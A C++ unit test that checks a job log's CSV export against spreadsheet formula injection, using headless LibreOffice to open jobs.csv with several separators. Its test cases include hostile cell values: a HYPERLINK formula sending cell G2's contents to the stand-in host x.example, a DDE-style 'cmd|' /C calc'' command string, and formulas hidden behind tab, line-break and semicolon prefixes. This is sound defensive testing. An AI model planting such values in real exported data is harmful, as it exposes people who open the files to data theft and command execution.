// Job records read back by a real spreadsheet program (LibreOffice, headless): hostile
// texts from a target are written as records, the spreadsheet opens jobs.csv as a
// technician's would (UTF-8, comma, quote) and saves it as a flat OpenDocument file. No
// cell may be a formula, and every text must read back as written but for the apostrophes
// that neutralise it. Opened again with a semicolon (many European spreadsheets' list
// separator) and with a tab as the separator, where the quotes no longer keep a field in
// one cell, still no cell may be a formula.
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "core/AppContext.h"
#include "jobs/JobRun.h"
#include "support/TestSupport.h"

namespace quillex {
namespace {

namespace fs = std::filesystem;
using test::ReadFile;
using test::TempDir;

struct Cell {
  std::string text;
  bool formula = false;
  std::string valueType;
};

std::string Attribute(const std::string& tag, const std::string& name) {
  const std::size_t at = tag.find(" " + name + "=\"");
  if (at == std::string::npos) return {};
  const std::size_t start = at + name.size() + 3;
  return tag.substr(start, tag.find('"', start) - start);
}

std::string Unescaped(const std::string& text) {
  std::string plain;
  for (std::size_t i = 0; i < text.size(); ++i) {
    if (text[i] != '&') {
      plain += text[i];
      continue;
    }
    const std::size_t end = text.find(';', i);
    const std::string entity = text.substr(i + 1, end - i - 1);
    if (entity == "amp")
      plain += '&';
    else if (entity == "lt")
      plain += '<';
    else if (entity == "gt")
      plain += '>';
    else if (entity == "quot")
      plain += '"';
    else if (entity == "apos")
      plain += '\'';
    else if (entity.starts_with("#x"))
      plain += static_cast<char>(std::stoi(entity.substr(2), nullptr, 16));
    else if (entity.starts_with("#"))
      plain += static_cast<char>(std::stoi(entity.substr(1)));
    i = end;
  }
  return plain;
}

// The text of a cell's content: paragraphs joined by line feeds; spaces, tabs and line
// breaks from their elements; other markup dropped.
std::string CellText(const std::string& content) {
  std::string text;
  bool firstParagraph = true;
  bool inParagraph = false;  // the layout between elements is not the cell's text
  for (std::size_t i = 0; i < content.size();) {
    if (content[i] != '<') {
      const std::size_t end = content.find('<', i);
      if (inParagraph) text += Unescaped(content.substr(i, end - i));
      i = end == std::string::npos ? content.size() : end;
      continue;
    }
    const std::size_t end = content.find('>', i);
    const std::string tag = content.substr(i, end - i + 1);
    if (tag.starts_with("<text:p")) {
      if (!firstParagraph) text += '\n';
      firstParagraph = false;
      inParagraph = !tag.ends_with("/>");
    } else if (tag.starts_with("</text:p")) {
      inParagraph = false;
    } else if (tag.starts_with("<text:s ") || tag.starts_with("<text:s/")) {
      const std::string count = Attribute(tag, "text:c");
      text += std::string(count.empty() ? 1 : std::stoul(count), ' ');
    } else if (tag.starts_with("<text:tab")) {
      text += '\t';
    } else if (tag.starts_with("<text:line-break")) {
      text += '\n';
    }
    i = end + 1;
  }
  return text;
}

// The first table's rows of a flat OpenDocument spreadsheet.
std::vector<std::vector<Cell>> ReadRows(const std::string& xml) {
  std::vector<std::vector<Cell>> rows;
  const std::size_t tableEnd = xml.find("</table:table>");
  for (std::size_t at = xml.find("<table:table-row"); at < tableEnd; at = xml.find("<table:table-row", at)) {
    const std::size_t rowEnd = xml.find("</table:table-row>", at);
    std::vector<Cell> row;
    for (std::size_t cell = xml.find("<table:table-cell", at); cell < rowEnd;
         cell = xml.find("<table:table-cell", cell + 1)) {
      const std::size_t tagEnd = xml.find('>', cell);
      const std::string tag = xml.substr(cell, tagEnd - cell + 1);
      Cell parsed;
      parsed.formula = tag.find("table:formula=") != std::string::npos;
      parsed.valueType = Attribute(tag, "office:value-type");
      if (!tag.ends_with("/>")) {
        const std::size_t close = xml.find("</table:table-cell>", tagEnd);
        parsed.text = CellText(xml.substr(tagEnd + 1, close - tagEnd - 1));
      }
      const std::string repeated = Attribute(tag, "table:number-columns-repeated");
      const std::size_t times = repeated.empty() ? 1 : std::min<std::size_t>(std::stoul(repeated), 64);
      for (std::size_t i = 0; i < times; ++i) row.push_back(parsed);
    }
    rows.push_back(row);
    at = rowEnd;
  }
  return rows;
}

// Line ends as the spreadsheet keeps them inside a cell.
std::string LineFeeds(std::string text) {
  std::string out;
  for (std::size_t i = 0; i < text.size(); ++i) {
    if (text[i] == '\r') {
      out += '\n';
      if (i + 1 < text.size() && text[i + 1] == '\n') ++i;
    } else {
      out += text[i];
    }
  }
  return out;
}

TEST(SpreadsheetReadBackTest, NoFieldBecomesAFormulaAndEveryTextReadsBack) {
  if (std::system("command -v soffice > /dev/null 2>&1") != 0) {
    GTEST_SKIP() << "soffice is not installed (scripts/install-deps.sh test "
                    "installs it)";
  }
  const struct {
    const char* name;
    std::string answer;    // what the target said
    std::string readBack;  // what the cell must hold
    std::string type;      // the cell's value type
  } cases[] = {
      {"hyperlink formula", "=HYPERLINK(\"http://x.example/\"&G2)", "'=HYPERLINK(\"http://x.example/\"&G2)", "string"},
      {"command formula", "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0", "string"},
      {"plus", "+1+1", "'+1+1", "string"},
      {"minus", "-1+1", "'-1+1", "string"},
      {"equals", "=1+1", "'=1+1", "string"},
      {"tab first", "\t=1+1", "'\t'=1+1", "string"},
      {"semicolons", "x;=1+1;y", "x;'=1+1;y", "string"},
      {"semicolon then a quote", "x;\"=1+1\";y", "x;'\"=1+1\";y", "string"},
      {"tab inside", "x\t@SUM(1;2)\t-2+3", "x\t'@SUM(1;2)\t'-2+3", "string"},
      {"comma inside", "x,+1+1", "x,'+1+1", "string"},
      {"line break then formula", "x\n=1+1", "x\n'=1+1", "string"},
      {"carriage return first", "\r=1+1", "'\r'=1+1", "string"},
      {"apostrophe first", "'=1", "''=1", "string"},
      {"quotes and commas", "say \"hi\", then =go", "say \"hi\", then =go", "string"},
      {"line break", "one\r\ntwo", "one\r\ntwo", "string"},
      {"not UTF-8",
       "a\xFF"
       "b",
       "a\xEF\xBF\xBD"
       "b",
       "string"},
      {"negative number", "-3.5", "-3.5", "float"},
      {"a version", "TQ5481 1.7.5 Jan  9 2007 11:58:56", "TQ5481 1.7.5 Jan  9 2007 11:58:56", "string"},
  };

  TempDir dir;
  test::RecordingUi ui;
  AppContext ctx(ui, dir.path());
  JobLog jobs(FrontEnd::CommandLine);
  jobs.SetUserFolder(dir.path());
  for (const auto& c : cases) {
    JobRun job(jobs, ctx, "Get Version", "eth0", nullptr);
    ASSERT_FALSE(job.Finish({Verdict::Ok, c.answer, c.answer, c.answer})) << c.name;
  }

  // One start of the spreadsheet program for every separator; its own profile in the
  // folder. The flat file read back, as rows.
  const auto open = [&](int separator) {
    const std::string command = "cd '" + dir.path().string() + "' && soffice --headless --norestore " +
                                "'-env:UserInstallation=file://" + (dir.path() / "profile").string() + "' " +
                                "'--infilter=CSV:" + std::to_string(separator) + ",34,76,1' --convert-to fods " +
                                "--outdir '" + dir.path().string() + "' Reports/jobs.csv > soffice.log 2>&1";
    EXPECT_EQ(std::system(command.c_str()), 0) << ReadFile(dir.path() / "soffice.log");
    return ReadRows(ReadFile(dir.path() / "jobs.fods"));
  };
  for (const int separator : {';', '\t'}) {
    for (const auto& row : open(separator)) {
      for (const Cell& cell : row) EXPECT_FALSE(cell.formula) << "separator " << separator << ": " << cell.text;
    }
  }
  const auto rows = open(',');
  ASSERT_EQ(rows.size(), std::size(cases) + 1) << ReadFile(dir.path() / "soffice.log");
  EXPECT_EQ(rows[0].at(0).text,
            "Start");  // the byte order mark was taken as UTF-8's

  for (std::size_t i = 0; i < std::size(cases); ++i) {
    const auto& c = cases[i];
    const auto& row = rows[i + 1];
    ASSERT_GE(row.size(), 12u) << c.name;
    for (const Cell& cell : row) EXPECT_FALSE(cell.formula) << c.name << ": " << cell.text;
    // The version after, the device information and what decided: the answer in three
    // columns.
    for (const std::size_t column : {8u, 9u, 11u}) {
      EXPECT_EQ(LineFeeds(row[column].text), LineFeeds(c.readBack)) << c.name << ", column " << column;
      EXPECT_EQ(row[column].valueType, c.type) << c.name << ", column " << column;
    }
  }
}

}  // namespace
}  // namespace quillex
